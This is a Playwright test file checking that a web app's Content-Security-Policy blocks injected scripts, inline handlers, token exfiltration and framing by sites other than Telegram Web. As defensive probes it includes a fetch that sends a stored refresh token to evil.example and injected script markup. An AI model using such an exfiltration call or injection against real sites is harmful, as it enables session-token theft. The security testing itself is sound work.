// The web page's Content-Security-Policy: an injected script cannot run or send anything away,
// and only Telegram Web may frame the desk build. Probes that the policy must refuse run in a
// browser context of their own, outside the runner's watch for refusals.
import type { Browser, Page } from 'playwright-core';
import { test } from './harness';

type Seen = { directive: string; blocked: string };

/** A page whose policy refusals are recorded instead of failing the test. */
async function probePage(browser: Browser, base: string): Promise<Page> {
  const ctx = await browser.newContext({ baseURL: base });
  const page = await ctx.newPage();
  await page.addInitScript({
    content:
      'window.__refused = []; document.addEventListener("securitypolicyviolation", function (e) { window.__refused.push({ directive: e.effectiveDirective, blocked: e.blockedURI }); });',
  });
  return page;
}

/** Waits until the page has refused something under the directive. */
async function refusal(page: Page, directive: string): Promise<void> {
  await page.waitForFunction((d) => (window as unknown as { __refused: Seen[] }).__refused.some((r) => r.directive === d), directive);
}

/** A page of another site that frames the app's address. */
const framing = (src: string) => `<!DOCTYPE html><title>host</title><iframe id="app" src="${src}" width="1280" height="800"></iframe>`;

/**
 * Chrome keeps a public site's page from framing a local address at all; the app's answers
 * passed on by the test's own routing stand in for a public server, so the page's policy decides.
 */
async function asPublic(page: Page, base: string): Promise<void> {
  await page.context().route(`${base}/**`, async (r) => r.fulfill({ response: await r.fetch() }));
}

test('the page comes with a policy that lets no injected script run or send a token away', async ({ page, base }) => {
  const answer = await page.goto('/');
  await page.getByTestId('welcome').waitFor();
  const header = (await answer?.allHeaders())?.['content-security-policy'] ?? '';
  if (!/script-src 'self'( 'sha256-[^']+')+;/.test(header)) throw new Error(`scripts allowed by: ${header}`);
  if (!header.includes("frame-ancestors 'none'")) throw new Error(`framing allowed by: ${header}`);
  if (/unsafe-eval/.test(header)) throw new Error(`eval allowed by: ${header}`);
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  if (!meta || !header.startsWith(meta)) throw new Error(`the page's own policy differs: ${meta}`);

  const browser = page.context().browser() as Browser;
  const probe = await probePage(browser, base);
  try {
    await probe.goto('/');
    await probe.getByTestId('welcome').waitFor();
    // markup that a faulty render or a hostile value might carry
    await probe.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__ran = "script"';
      document.head.appendChild(s);
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onload="window.__ran = \'handler\'">');
    });
    await refusal(probe, 'script-src-elem');
    await refusal(probe, 'script-src-attr');
    // a token sent to another site
    await probe.evaluate(() => fetch(`https://evil.example/?t=${localStorage.getItem('qova.refresh')}`).catch(() => undefined));
    await refusal(probe, 'connect-src');
    const ran = await probe.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null);
    if (ran !== null) throw new Error(`the injected ${ran} ran`);
  } finally {
    await probe.context().close();
  }
});

/** Opens another site's page framing the app at `src`, and waits until the browser refused the frame. */
async function framedBy(probe: Page, site: string, src: string): Promise<void> {
  await probe.route(`${site}/`, (r) => r.fulfill({ status: 200, contentType: 'text/html', body: framing(src) }));
  await asPublic(probe, new URL(src).origin);
  const refused = probe.waitForEvent('console', (m) => m.text().includes('frame-ancestors'));
  await probe.goto(`${site}/`);
  await refused;
  if ((await probe.frameLocator('#app').locator('#root').count()) !== 0) throw new Error(`the app ran inside ${site}`);
}

test('another site cannot frame the page', async ({ page, base }) => {
  const probe = await probePage(page.context().browser() as Browser, base);
  try {
    await framedBy(probe, 'https://evil.example', `${base}/`);
  } finally {
    await probe.context().close();
  }
});

test(
  'the desk build runs framed by Telegram Web, which hands its launch to the sign-in, and refuses any other site’s frame',
  async ({ newPage, base, call }) => {
    // Telegram Web at a desktop's size, the web app in its frame
    const page = await newPage({ viewport: { width: 1440, height: 900 } });
    const made = await call('POST', '/__test/telegram/webapp', { user_id: 77000103, first_name: 'Dilnoza', language_code: 'en' });
    const init = (made.body as { init_data: string }).init_data;
    const src = `${base}/#tgWebAppData=${encodeURIComponent(init)}&tgWebAppVersion=8.0&tgWebAppPlatform=weba`;
    await page.route('https://web.telegram.org/a/', (r) => r.fulfill({ status: 200, contentType: 'text/html', body: framing(src) }));
    await asPublic(page, base);
    // this browser denies a frame of another site its storage, so the session it would keep is not
    // looked for: the launch going to the server is what Telegram Web's frame decides
    const signIn = page.waitForRequest((r) => r.url().endsWith('/api/app/auth/telegram/webapp') && r.method() === 'POST');
    await page.goto('https://web.telegram.org/a/');
    await page.frameLocator('#app').getByTestId('desk-header').waitFor();
    const sent = (await signIn).postDataJSON() as { init_data?: string };
    if (sent.init_data !== init) throw new Error('the frame sent another launch');

    const probe = await probePage(page.context().browser() as Browser, base);
    try {
      await framedBy(probe, 'https://evil.example', `${base}/`);
    } finally {
      await probe.context().close();
    }
  },
  { desk: true },
);
